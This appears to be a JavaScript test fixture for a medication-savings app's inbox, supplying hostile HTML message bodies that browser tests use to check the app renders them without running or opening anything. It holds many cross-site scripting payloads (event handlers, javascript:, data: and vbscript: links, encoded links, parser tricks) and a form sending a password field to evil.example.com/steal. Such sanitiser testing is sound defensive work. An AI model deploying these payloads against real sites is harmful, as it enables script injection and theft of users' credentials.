// Message bodies that try to run code, load pages, open links or take the drawing down: the
// inbox of the "unsafe" demo member, and the savings messages the browser tests serve. The app
// must draw them without running, loading or opening anything but an https link through its
// link helper, and without failing. `SENTINEL` is the global any of them would set.
import { daysAgo } from '../demoDates.mjs';

export const SENTINEL = '__norvoPwned';

const set = `window.${SENTINEL}=1`;

const SENTENCE = 'Staying on your medication keeps your treatment working as it should. ';

/** A body of a little over 1 MB: seventeen long paragraphs. */
function megabyteBody() {
  const paragraph = `<p>${SENTENCE.repeat(Math.ceil(65536 / SENTENCE.length))}</p>`;
  return `<h2>A very long message</h2>${paragraph.repeat(17)}`;
}

/** `levels` blocks, each inside the one before, around one line of text. */
export function nestedBody(levels, tag = 'div') {
  return `${`<${tag}>`.repeat(levels)}Deep inside${`</${tag}>`.repeat(levels)}<p>After the blocks</p>`;
}

/** `count` bold tags never closed, each holding the rest of the body. */
export function unclosedBody(count) {
  return `<p>Before the tags</p>${'<b>'.repeat(count)}Deep inside`;
}

/** A body of at least `bytes` of short paragraphs, the last one saying so. */
export function paragraphsBody(bytes) {
  const paragraph = `<p>${SENTENCE}</p>`;
  return `${paragraph.repeat(Math.ceil(bytes / paragraph.length))}<p>The last paragraph.</p>`;
}

/**
 * [subject, body, texts the drawn body must not show]: each one a way in. The https link is the
 * only thing that may open. A body of the wrong type is sent as it is.
 */
export const HTML_CORPUS = [
  ['Script tag', `<p>Before</p><script>${set};alert('script')</script><p>After</p>`],
  [
    'Image with onerror',
    `<p>Pixel</p><img src="https://tracker.example.com/p.png" onerror="${set}">`,
  ],
  [
    'Click handler',
    `<p onclick="${set}">Tap this paragraph</p><div onmouseover="${set}">Hover</div>`,
  ],
  ['JavaScript link', `<p><a href="javascript:${set}">Claim your reward</a></p>`],
  ['Data link', `<p><a href="data:text/html,<script>${set}</script>">Open the offer</a></p>`],
  [
    'Inline frame',
    `<p>Frame below</p><iframe src="https://evil.example.com/frame" onload="${set}"></iframe>`,
  ],
  ['Style sheet', `<style>* { display: none !important }</style><p>Still visible</p>`],
  ['SVG onload', `<svg onload="${set}"><circle r="5"></circle></svg><p>Vector</p>`],
  [
    'Encoded markup',
    `<p>&lt;script&gt;${set}&lt;/script&gt;</p><p>&lt;img src=x onerror=alert(1)&gt;</p>`,
  ],
  [
    'Encoded link',
    `<p><a href="&#106;avascript&#58;${set}">Encoded link</a> <a href="jav&#x09;ascript:${set}">Tabbed link</a></p>`,
  ],
  [
    'Object and embed',
    `<object data="https://evil.example.com/x.swf"><p>Fallback</p></object><embed src="https://evil.example.com/y.swf"><p>Plugins</p>`,
  ],
  [
    'Form',
    `<form action="https://evil.example.com/steal"><p>Password</p><input name="password"><button>Send</button></form><p>No form here</p>`,
  ],
  [
    'Style attribute',
    `<p style="background:url(https://tracker.example.com/bg.png);position:fixed;top:0">Styled text</p>`,
  ],
  [
    'Meta refresh and links',
    `<meta http-equiv="refresh" content="0;url=https://evil.example.com"><link rel="stylesheet" href="https://evil.example.com/x.css"><base href="https://evil.example.com/"><p>Head tags</p>`,
  ],
  [
    'Media handlers',
    `<video src="https://evil.example.com/v.mp4" onerror="${set}"></video><audio src="x" onerror="${set}"></audio><body onload="${set}"><p>Media</p></body>`,
  ],
  [
    'Parser tricks',
    `<noscript><p title="</noscript><img src=x onerror=${set}>">Quirk</p></noscript><math><mtext><table><mglyph><style><img src=x onerror=${set}>`,
  ],
  ['Plain http link', `<p><a href="http://plan.example.com/savings">Insecure page</a></p>`],
  ['Secure link', `<p><a href="https://plan.example.com/savings">Read about savings</a></p>`],
  ['<script>alert(1)</script> in a subject', `<p>The subject is text too.</p>`],
  [
    'Raw-text tags',
    `<noscript>NOSCRIPT-TEXT</noscript><title>TITLE-TEXT</title><textarea>TEXTAREA-TEXT</textarea><xmp>XMP-TEXT</xmp><p>Raw text tags</p>`,
    ['NOSCRIPT-TEXT', 'TITLE-TEXT', 'TEXTAREA-TEXT', 'XMP-TEXT'],
  ],
  [
    'Split script',
    `<scr<script>x</script>ipt>${set}</scr</script>ipt><p>Split script</p>`,
    ['ipt>', SENTINEL],
  ],
  ['VBScript link', `<p><a href="vbscript:msgbox(1)">Run the macro</a></p>`],
  [
    'Tricky web links',
    `<p><a href="//evil.example.com/savings">Relative address</a> <a href="https://plan.example.com:pw@evil.example.com/">Signed-in page</a> <a href="https://user:pw@evil.example.com/">Password page</a></p>`,
  ],
  [
    'Tricky phone links',
    `<p><a href="tel:8005550142;javascript:${set}">Call with a script</a> <a href="tel://evil.example.com/x">Call a host</a> <a href="tel:+1%0Ajavascript:${set}">Call with a break</a> <a href="tel:*21*8005550142%23">Forward calls</a></p>`,
  ],
  ['Body that is a number', 42],
  ['Body that is null', null],
  ['Body that is a list', ['<p>In a list</p>']],
  ['Body that is an object', { html: '<p>In an object</p>' }],
  ['Very long body', megabyteBody()],
  ['Deep nesting', nestedBody(10000)],
  ['Unclosed tags', unclosedBody(10000)],
];

/** The link texts of the corpus, and whether pressing each may open a page. */
export const CORPUS_LINKS = [
  ['Claim your reward', false],
  ['Open the offer', false],
  ['Encoded link', false],
  ['Tabbed link', false],
  ['Insecure page', false],
  ['Run the macro', false],
  ['Relative address', false],
  ['Signed-in page', false],
  ['Password page', false],
  ['Call with a script', false],
  ['Call a host', false],
  ['Call with a break', false],
  ['Forward calls', false],
  ['Read about savings', true],
];
/** The one page a corpus link opens. */
export const SECURE_PAGE = 'https://plan.example.com/savings';

export function corpusMessages(firstId) {
  return HTML_CORPUS.map(([subject, message], index) => ({
    member_notification: {
      id: firstId + index,
      created_at: daysAgo(9, '10:00'),
      read_status: 'unread',
      subject,
      message,
      claim_id: null,
      push_notification_status: 'sent',
      json_message: null,
      program: 'norvocare_savings',
    },
  }));
}
